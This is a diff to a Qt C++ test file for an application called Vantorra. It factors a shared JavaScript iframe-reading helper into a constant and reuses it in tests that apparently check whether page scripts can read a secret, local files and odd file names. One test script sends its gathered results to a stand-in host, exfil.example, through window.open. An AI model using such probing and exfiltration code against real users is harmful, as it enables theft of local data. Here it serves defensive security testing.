@@ -30,6 +30,20 @@ const QString kUnexpected = QStringLiteral(
     "Vantorra has encountered an unexpected error condition and cannot continue.  Please note what you were doing "
     "when this error occurred and contact Vantorra technical support.");
 
+// A page script's function that shows a URL in a new frame and answers the
+// frame's text, or "" when the script may not read it.
+const QString kFrameText = QStringLiteral(R"(
+            function frame(url) {
+                return new Promise(function (done) {
+                    var frame = document.createElement('iframe');
+                    frame.onload = function () {
+                        try { done(frame.contentDocument.body.textContent); } catch (e) { done(''); }
+                    };
+                    frame.src = url;
+                    document.body.appendChild(frame);
+                });
+            })");
+
 void writeFile(const QString& path, const QByteArray& bytes, QFileDevice::Permissions permissions = {})
 {
     QDir().mkpath(QFileInfo(path).path());
@@ -477,16 +491,7 @@ private slots:
                 try { var request = new XMLHttpRequest(); request.open('GET', url, false); request.send(); return request.responseText; }
                 catch (e) { return ''; }
             }
-            function frame(url) {
-                return new Promise(function (done) {
-                    var frame = document.createElement('iframe');
-                    frame.onload = function () {
-                        try { done(frame.contentDocument.body.textContent); } catch (e) { done(''); }
-                    };
-                    frame.src = url;
-                    document.body.appendChild(frame);
-                });
-            }
+            %5
             function object(url) {
                 return new Promise(function (done) {
                     var object = document.createElement('object');
@@ -513,7 +518,8 @@ private slots:
                 window.open('https://exfil.example/?' + encodeURIComponent(outcome.join()));
                 document.title = 'done';
             });
-        )").arg(secret, inside, media(QStringLiteral("External/e_maps.htm")), media(QStringLiteral("notes-page.htm")));
+        )").arg(secret, inside, media(QStringLiteral("External/e_maps.htm")), media(QStringLiteral("notes-page.htm")),
+                kFrameText);
         // A text of the directory that reads as a script, and links named as
         // a page and as a script that lead to texts of the directory.
         writeFile(media(QStringLiteral("members.txt")), "var members = 'Notes of the guild';\n");
@@ -565,22 +571,13 @@ private slots:
         writeFile(this->media(QStringLiteral("bytes\uFFFD.htm")), "<html><body>decoy</body></html>");
         writeFile(this->media(QStringLiteral("bytes\uFFFD.js")), "var outside = 'decoy';\n");
         const QString script = QStringLiteral(R"(
-            function frame(url) {
-                return new Promise(function (done) {
-                    var frame = document.createElement('iframe');
-                    frame.onload = function () {
-                        try { done(frame.contentDocument.body.textContent); } catch (e) { done('refused'); }
-                    };
-                    frame.src = url;
-                    document.body.appendChild(frame);
-                });
-            }
+            %1
             Promise.all([frame('bytes%FF.htm'), frame('bytes%EF%BF%BD.htm')]).then(function (texts) {
                 var shown = texts.map(function (text) { return text === '' ? 'refused' : text; });
                 outcome = 'script ' + (typeof outside === 'undefined' ? 'refused' : outside) + ', frames ' + shown.join(' and ');
                 document.title = 'done';
             });
-        )");
+        )").arg(kFrameText);
         const QString page = this->media(QStringLiteral("bytes.htm"));
         writeFile(page, "<html><body><script src=\"bytes%FF.js\"></script><script>var outcome = '';"
                         + script.toUtf8() + "</script></body></html>");
